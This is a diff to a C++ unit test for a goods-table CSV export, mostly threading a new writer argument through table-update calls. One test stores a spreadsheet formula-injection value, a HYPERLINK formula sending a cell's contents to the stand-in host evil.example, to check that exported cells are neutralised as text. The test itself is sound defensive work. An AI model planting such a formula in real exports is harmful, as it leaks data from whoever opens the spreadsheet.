@@ -10,6 +10,7 @@
 #include <string>
 #include <vector>
 
+#include "db/vtab_write.hpp"
 #include "tests/kal_testutil.hpp"
 #include "lib/strbuf.hpp"
 #include "mages/goods/mgs_Towary_csv.hpp"
@@ -369,7 +370,7 @@ class GoodsExport : public GoodsCsv {
     add_goods({5, "Sierota", 0.1, 0.2, 0.5, 9, 9, 9});
     Jednostki_metryczne godz{2, "godz."};
     ASSERT_EQ(Jednostki_metryczne_tab_insert(_mgs->_Jednostki_metryczne_tab, &godz), 0);
-    Towary_tab_update_Id_Jednostki_metryczne(_mgs->_Towary_tab, ref_of(2), 2);
+    Towary_tab_update_Id_Jednostki_metryczne(_mgs->_Towary_tab, ref_of(2), 2, vtab_writer());
   }
   Towary_ref* ref_of(uint32_t id) {
     refs_.push_back(Towary_tab_gets_Id(_mgs->_Towary_tab, id, VTAB_CMP_EQUAL));
@@ -474,10 +475,10 @@ TEST_F(GoodsExport, CellsThatASpreadsheetTakesForFormulasAreTextAndNumbersStayNu
   if (python().empty()) GTEST_SKIP() << "python3-dbf / python3-dbfread are not installed";
   const std::string formula = "=HYPERLINK(\"http://evil.example/?\"&A1;\"klik\")";
   Towary_tab* tab = _mgs->_Towary_tab;
-  ASSERT_EQ(Towary_tab_update_nazwa(tab, ref_of(1), formula.c_str()), 0);
-  ASSERT_EQ(Towary_tab_update_kod(tab, ref_of(1), "-K1"), 0);
-  ASSERT_EQ(Towary_tab_update_opis(tab, ref_of(1), "+1 l"), 0);
-  ASSERT_EQ(Towary_tab_update_cena_sprzedazy(tab, ref_of(1), -12.5), 0);
+  ASSERT_EQ(Towary_tab_update_nazwa(tab, ref_of(1), formula.c_str(), vtab_writer()), 0);
+  ASSERT_EQ(Towary_tab_update_kod(tab, ref_of(1), "-K1", vtab_writer()), 0);
+  ASSERT_EQ(Towary_tab_update_opis(tab, ref_of(1), "+1 l", vtab_writer()), 0);
+  ASSERT_EQ(Towary_tab_update_cena_sprzedazy(tab, ref_of(1), -12.5, vtab_writer()), 0);
   ASSERT_EQ(mgs_Towary_to_csv(';', "towary_export.csv"), 0);
   const auto rows = read_csv("towary_export.csv");
   ASSERT_EQ(rows.size(), 6u);
